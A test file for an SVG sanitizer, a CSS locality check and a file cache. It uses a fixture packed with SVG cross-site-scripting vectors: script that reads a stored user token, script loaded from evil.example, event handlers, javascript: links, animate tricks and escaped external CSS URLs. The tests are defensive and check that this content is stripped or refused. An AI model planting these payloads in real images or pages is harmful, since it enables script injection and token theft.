// @vitest-environment jsdom
import { MemoryCacheIndex } from './cache_index';
import { FileCache } from './file_cache';
import { MemoryFileStore } from './file_store';
import { NotAPictureError } from './picture_type';
import { isLocalCss, isSvgFile, sanitizeSvg } from './svg_sanitizer';

const SVG_NS = 'http://www.w3.org/2000/svg';

// Everything a picture must not bring into the app's origin, beside a drawing that must stay.
const HOSTILE = `<?xml version="1.0"?>
<?xml-stylesheet href="https://evil.example/s.css"?>
<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink" width="40" height="20" onload="steal()">
  <script>localStorage.getItem('CapacitorStorage.userToken')</script>
  <script xlink:href="https://evil.example/s.js"/>
  <foreignObject width="40" height="20"><div xmlns="http://www.w3.org/1999/xhtml" onclick="steal()">x</div></foreignObject>
  <style>@import url(https://evil.example/a.css); rect { fill: blue }</style>
  <style>rect { background: url("https://evil.example/b.png") }</style>
  <image href="https://evil.example/c.png" width="4" height="4"/>
  <image xlink:href="data:image/svg+xml,&lt;svg onload='steal()'/&gt;" width="4" height="4"/>
  <use href="https://evil.example/d.svg#shape"/>
  <a href="javascript:steal()"><text onmouseover="steal()">点我</text></a>
  <rect id="kept" width="10" height="10" fill="url(https://evil.example/#g)" style="stroke: url(//evil.example/e)" onclick="steal()"/>
  <set attributeName="onclick" to="steal()"/>
  <animate attributeName="href" to="javascript:steal()"/>
  <filter id="f"><feImage href="https://evil.example/f.png"/></filter>
</svg>`;

// A picture that uses what a drawing may: gradients, symbols, embedded pixels, local links, styles.
const BENIGN = `<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink" width="48" height="48" viewBox="0 0 48 48">
  <defs>
    <linearGradient id="g"><stop offset="0" stop-color="#ff6b35"/><stop offset="1" stop-color="#fff"/></linearGradient>
    <symbol id="s" viewBox="0 0 10 10"><circle cx="5" cy="5" r="4"/></symbol>
    <filter id="blur"><feGaussianBlur stdDeviation="1"/></filter>
  </defs>
  <style>.mark { fill: url(#g); font-family: "Noto Sans" }</style>
  <rect class="mark" width="48" height="48" rx="8" style="stroke: url('#g'); filter: url(#blur)"/>
  <use href="#s" x="4" y="4" width="10" height="10"/>
  <use xlink:href="#s" x="20" y="4" width="10" height="10"/>
  <image href="data:image/png;base64,iVBORw0KGgo=" x="30" width="8" height="8"/>
  <a href="#s"><text x="4" y="40" fill="#333">青川大学</text></a>
</svg>`;

const parse = (text: string) => new DOMParser().parseFromString(text, 'image/svg+xml');

/** Every element of the picture with its attributes, in document order. */
const structure = (text: string) =>
  [...parse(text).querySelectorAll('*')].map((el) => [
    el.localName,
    Object.fromEntries([...el.attributes].map((a) => [a.name, a.value])),
  ]);

describe('sanitizeSvg', () => {
  it('leaves a hostile picture only its drawing', async () => {
    const clean = await sanitizeSvg(HOSTILE);
    const doc = parse(clean);
    expect(doc.documentElement.namespaceURI).toBe(SVG_NS);
    for (const tag of ['script', 'foreignObject', 'set', 'animate', 'div'])
      expect(doc.getElementsByTagName(tag)).toHaveLength(0);
    const attributes = [...doc.querySelectorAll('*')].flatMap((el) => [...el.attributes]);
    expect(attributes.filter((a) => a.name.startsWith('on'))).toEqual([]);
    for (const a of attributes.filter((a) => a.name.endsWith('href'))) expect(a.value).toMatch(/^#/);
    expect(clean).not.toMatch(/evil\.example|steal|javascript:|@import|xml-stylesheet/);
    // The drawing itself is still there, and with it the styles that name nothing outside.
    expect(doc.getElementById('kept')).toMatchObject({ localName: 'rect' });
    expect(doc.getElementById('kept')!.getAttribute('width')).toBe('10');
    expect(doc.querySelector('text')!.textContent).toBe('点我');
  });

  it('keeps a picture that names nothing outside itself as it was', async () => {
    const clean = await sanitizeSvg(BENIGN);
    expect(structure(clean)).toEqual(structure(BENIGN));
    expect(parse(clean).querySelector('style')!.textContent).toBe(
      parse(BENIGN).querySelector('style')!.textContent,
    );
  });

  it('keeps a style sheet written as CDATA, as text', async () => {
    const clean = await sanitizeSvg(
      `<svg xmlns="${SVG_NS}"><style><![CDATA[ g > .a { fill: #f00 } ]]></style><g><rect class="a"/></g></svg>`,
    );
    expect(parse(clean).querySelector('style')!.textContent).toBe(' g > .a { fill: #f00 } ');
  });

  it.each([
    ['text that is no XML', 'picture'],
    ['an HTML page', '<html><body><script>steal()</script></body></html>'],
    ['an svg element outside the SVG namespace', '<svg><rect/></svg>'],
    ['broken XML', `<svg xmlns="${SVG_NS}"><rect></svg>`],
    ['another root', `<g xmlns="${SVG_NS}"><rect/></g>`],
  ])('refuses %s', async (_, text) => {
    await expect(sanitizeSvg(text)).rejects.toThrow();
  });
});

describe('isLocalCss', () => {
  it.each([
    ['fill: red', true],
    ['fill: url(#g)', true],
    [`fill: url('#g'); stroke: URL( "#h" )`, true],
    ['background: url(data:image/png;base64,iVBORw0KGgo=)', true],
    ['font-family: "Noto Sans", sans-serif', true],
    ['fill: url(https://evil.example/x)', false],
    ['fill: url(//evil.example/x)', false],
    ['fill: url(x.svg#g)', false],
    ['fill: url(#g) url(https://evil.example/x)', false],
    ['background: url("data:image/svg+xml,<svg/>")', false],
    ['background: url("https://evil.example/x) a")', false],
    ['@import "https://evil.example/a.css"', false],
    ['background: image-set("https://evil.example/x.png" 1x)', false],
    ['background: -webkit-image-set("https://evil.example/x.png" 1x)', false],
    ['fill: u\\72l(https://evil.example/x)', false],
  ])('%s: %s', (css, local) => {
    expect(isLocalCss(css)).toBe(local);
  });
});

describe('isSvgFile', () => {
  it.each([
    ['https://img/logo.svg', 'image/png', true],
    ['https://img/logo.svg?x=1', '', true],
    ['https://img/pic', 'image/svg+xml', true],
    ['https://img/pic', 'Image/SVG+XML; charset=utf-8', true],
    ['https://img/pic.png', 'image/png', false],
    ['https://img/pic.png?format=svg', 'text/xml', false],
  ])('%s typed "%s": %s', (url, type, svg) => {
    expect(isSvgFile(url, type)).toBe(svg);
  });
});

describe('the file cache and SVG pictures', () => {
  function rig(body: string, type: string) {
    const files = new MemoryFileStore();
    const index = new MemoryCacheIndex();
    const downloads: string[] = [];
    const cache = new FileCache({
      open: async () => ({ index, files }),
      download: async (url) => {
        downloads.push(url);
        return new Blob([body], { type });
      },
    });
    const kept = async () =>
      Promise.all((await files.keys()).map(async (k) => (await files.read(k, ''))!.blob.text()));
    return { cache, files, index, downloads, kept };
  }

  it.each([
    ['an address with ".svg" served as text', 'https://img/news.svg', 'text/plain'],
    ['an answer typed as SVG', 'https://img/picture?id=7', 'image/svg+xml'],
  ])('keeps and hands out only the sanitised form of %s', async (_, url, type) => {
    const r = rig(HOSTILE, type);
    const file = await r.cache.getSingleFile(url);
    const expected = await sanitizeSvg(HOSTILE);
    expect(await file.blob.text()).toBe(expected);
    expect(file).toMatchObject({ contentType: 'image/svg+xml', size: file.blob.size });
    expect(file.blob.type).toBe('image/svg+xml');
    expect(await r.kept()).toEqual([expected]);
    const again = await r.cache.getSingleFile(url);
    expect(again.fromCache).toBe(true);
    expect(await again.blob.text()).toBe(expected);
  });

  it('sanitises an SVG that was kept as it came', async () => {
    const r = rig(HOSTILE, 'image/svg+xml');
    const url = 'https://img/old.svg';
    const now = Date.now();
    await r.files.write('old.svg', new Blob([HOSTILE], { type: 'image/svg+xml' }));
    await r.index.put({
      url,
      fileKey: 'old.svg',
      size: HOSTILE.length,
      contentType: 'image/svg+xml',
      fetchedAt: now,
      lastAccess: now,
      validUntil: now + 60_000,
    });
    const file = await r.cache.getSingleFile(url);
    expect(await file.blob.text()).toBe(await sanitizeSvg(HOSTILE));
    expect(r.downloads).toEqual([]);
  });

  it('fails for an SVG address that answers no SVG, and keeps nothing', async () => {
    const r = rig('<html><script>steal()</script></html>', 'text/html');
    await expect(r.cache.getSingleFile('https://img/news.svg')).rejects.toThrow();
    expect(await r.files.keys()).toEqual([]);
  });

  // Neither its address nor its type says SVG: its bytes are no PNG, and text is no picture.
  it('refuses markup served as a raster picture, and keeps nothing', async () => {
    const r = rig('<svg onload="x()"/>', 'image/png');
    await expect(r.cache.getSingleFile('https://img/a.png')).rejects.toThrow(NotAPictureError);
    expect(await r.files.keys()).toEqual([]);
  });
});
